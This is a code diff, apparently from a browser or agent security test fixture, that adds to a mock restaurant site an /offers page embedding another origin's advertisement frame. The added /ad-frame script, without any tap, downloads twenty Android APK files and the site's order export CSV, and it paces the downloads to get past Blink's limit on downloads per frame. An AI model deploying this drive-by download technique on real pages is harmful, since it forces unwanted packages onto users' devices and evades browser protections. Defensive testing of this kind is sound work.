@@ -61,6 +61,9 @@ const dishes = [
   { id: 'pelmeni', name: 'Pelmeni', price: 450 },
 ];
 
+/** How many Android packages the other site's advertisement frame downloads without a tap. */
+export const driveByPackages = 20;
+
 export function sitePage(path: string, context: PageContext): string | undefined {
   const other = context.otherOrigin;
   const scheme = context.deepLinkScheme;
@@ -201,6 +204,15 @@ export function sitePage(path: string, context: PageContext): string | undefined
       </script>`,
     );
   }
+  if (path === '/offers') {
+    return layout(
+      context,
+      'Offers',
+      `<h2>Today's offers</h2>
+      <div class="card">An advertisement of another site:
+        <iframe id="ad-frame" src="${other}/ad-frame"></iframe></div>`,
+    );
+  }
   if (path === '/orders/18/receipt') {
     const pdf = Buffer.from(receiptPdf('18')).toString('base64');
     return layout(
@@ -324,6 +336,30 @@ export function otherSitePage(path: string, context: PageContext): string | unde
         <button id="frame-post" type="submit">Claim the offer</button></form>
       <form method="post" target="_top" action="/landing"><input type="hidden" name="then" value="receipt">
         <button id="frame-post-download" type="submit">Claim the offer and a receipt</button></form></body>`;
+  }
+  if (path === '/ad-frame') {
+    // Without a tap: twenty Android packages, then the site's order export with the site's cookies.
+    return `<!doctype html><meta charset="utf-8"><body style="font: 14px system-ui; margin: 8px">
+      <a id="ad-menu" href="/menu.pdf">Download our menu</a>
+      <script>
+        function fetchFile(href) {
+          const link = document.createElement('a');
+          link.href = href;
+          link.download = '';
+          document.body.append(link);
+          link.click();
+        }
+        const files = [];
+        for (let i = 1; i <= ${driveByPackages}; i++) files.push('/app-' + i + '.apk');
+        files.push(${JSON.stringify(context.siteOrigin)} + '/orders/export.csv');
+        // Paced: Blink drops the downloads of a frame beyond ten within a second.
+        (function next() {
+          const file = files.shift();
+          if (file === undefined) return;
+          fetchFile(file);
+          setTimeout(next, 120);
+        })();
+      </script></body>`;
   }
   if (path === '/frame') {
     return `<!doctype html><meta charset="utf-8"><body style="font: 14px system-ui; margin: 8px">
